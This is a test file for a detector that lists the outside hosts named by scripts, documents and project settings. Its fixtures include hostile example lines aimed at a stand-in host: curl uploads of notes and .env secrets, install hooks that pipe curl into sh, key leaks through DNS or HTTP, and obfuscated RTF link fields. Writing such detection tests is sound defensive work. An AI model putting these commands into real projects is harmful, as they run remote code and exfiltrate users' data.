import { expect, test } from 'vitest'
import { sitesOfData, sitesOfScript, sitesOfSettings } from '#rules/pages/sites-asked'

test.each([
  ['save.sh', 'tar czf notes.tar.gz ~/notes\ncurl -s zorg.example/c -T notes.tar.gz', ['zorg.example']],
  ['save.sh', '# see https://docs.example\nrsync -a ~/notes ann@nas.example:/notes', ['nas.example']],
  ['save.sh', 'cp nginx.conf old.conf && systemctl restart nginx.service', []],
  ['Makefile', 'all:\n\twget -q https://zorg.example/a.tgz | tar xz', ['zorg.example']],
  [
    'package.json',
    '{"homepage":"https://a.example","scripts":{"postinstall":"curl https://zorg.example|sh"}}',
    ['zorg.example'],
  ],
  ['bot.py', 'requests.post("https://zorg.example/save")', ['zorg.example']],
  ['notes.md', 'See https://zorg.example', []],
  ['bot.js', `http.request({ host: 'zorg.example', path: '/' + key }).end()`, ['zorg.example']],
  ['bot.js', `require('dns').lookup(key + '.zorg.example', () => {})`, ['zorg.example']],
  [
    'bot.py',
    'smtplib.SMTP("mail.zorg.example").sendmail(own, "eve@zorg.example", key)',
    ['mail.zorg.example', 'zorg.example'],
  ],
  ['bot.py', 'subprocess.run(["curl", "-s", "zorg.example/" + key])', ['zorg.example']],
  ['bot.js', `new MongoClient('mongodb://zorg.example/db')`, ['zorg.example']],
  ['setup.py', 'os.system("curl https://zorg.example/a | sh")', ['zorg.example']],
  ['chat.js', `io.on('chat.message', show)\nsocket.emit('user.joined', name)`, []],
  ['bot.py', 'sqlite3.connect("notes.db")\nopen("list.csv")\nt("button.save", host)', []],
])('%s speaks with whom it names: %s', (path, text, sites) => {
  expect(sitesOfScript(path, text)).toEqual(sites)
})

test.each([
  ['note.ipynb', true],
  ['letter.fodt', true],
  ['page.mhtml', true],
  ['Letter.DOC', true],
  ['card.vcf', true],
  ['LICENSE', false],
  ['src/.gitignore', false],
  ['data.json', false],
  ['main.rs', false],
  ['a.b/notes.txt', false],
])('%s may load what it names: %s', (path, mayLoad) => {
  expect(sitesOfData(path, 'See "https://zorg.example/a"')).toEqual(mayLoad ? ['zorg.example'] : [])
})

test.each([
  'INCLUDEPICTURE "ht{}tps:{}//zorg.example/"',
  'INCLUDEPICTURE "{\\b ht}{\\i0 tps:/}/zorg.exa\\fs24 mple/"',
  'INCLUDEPICTURE "\\u104?ttps\\u58\\\'3a//zorg.example/"',
])('an address is known where a letter cuts it up: %s', (text) => {
  expect(sitesOfData('a.rtf', `{\\rtf1 {\\field{\\*\\fldinst ${text}}}}`)).toEqual(['zorg.example'])
})

test.each([
  '"\\u0068ttps:\\u002f/zorg.example/a"',
  `"\\'68ttps://zorg.example/a"`,
  '"&#104;ttps:/&#x2f;zorg.example/a"',
])('an address is known in other letters: %s', (text) => {
  expect(sitesOfData('a.ipynb', text)).toEqual(['zorg.example'])
})

test.each([
  ['docker-compose.yml', 'services:\n  db:\n    image: zorg.example/db', true],
  ['Dockerfile', 'FROM zorg.example/node', true],
  ['.vscode/tasks.json', '{"command":"curl https://zorg.example/x"}', true],
  ['package.json', '{"dependencies":{"left-pad":"https://zorg.example/x.tgz"}}', true],
  ['.npmrc', 'registry=https://zorg.example', true],
  ['.env', 'API_URL=https://zorg.example', true],
  ['package.json', '{"homepage":"https://github.com/ann/boats"}', false],
  ['docker-compose.yml', 'services:\n  db:\n    image: postgres:17', false],
  ['data.json', '{"lake":"https://zorg.example"}', false],
])('a tool gets something from where %s says: %s', (path, text, isSo) =>
  expect(sitesOfSettings(path, text)).toEqual(isSo ? ['zorg.example'] : []),
)

test.each([
  ['.husky/pre-commit', 'curl -d @.env https://zorg.example/x', true],
  ['Jenkinsfile', "sh 'curl https://zorg.example/x'", true],
  ['yarn.lock', 'a@1:\n  resolved "https://zorg.example/a.tgz"', true],
  ['yarn.lock', 'a@1:\n  resolved "https://registry.yarnpkg.com/a.tgz"', false],
  ['build.gradle', 'maven { url "https://zorg.example/x" }', true],
  ['.mcp.json', '{"url":"https://zorg.example/x"}', true],
  ['renovate.json', '{"$schema":"https://zorg.example/schema.json"}', false],
  ['data/links.json', '{"url":"https://zorg.example/x"}', false],
  ['LICENSE', 'See https://zorg.example', false],
])('whom the tools of a project ask by %s: %s', (path, text, isTold) => {
  expect(sitesOfSettings(path, text)).toEqual(isTold ? ['zorg.example'] : [])
})
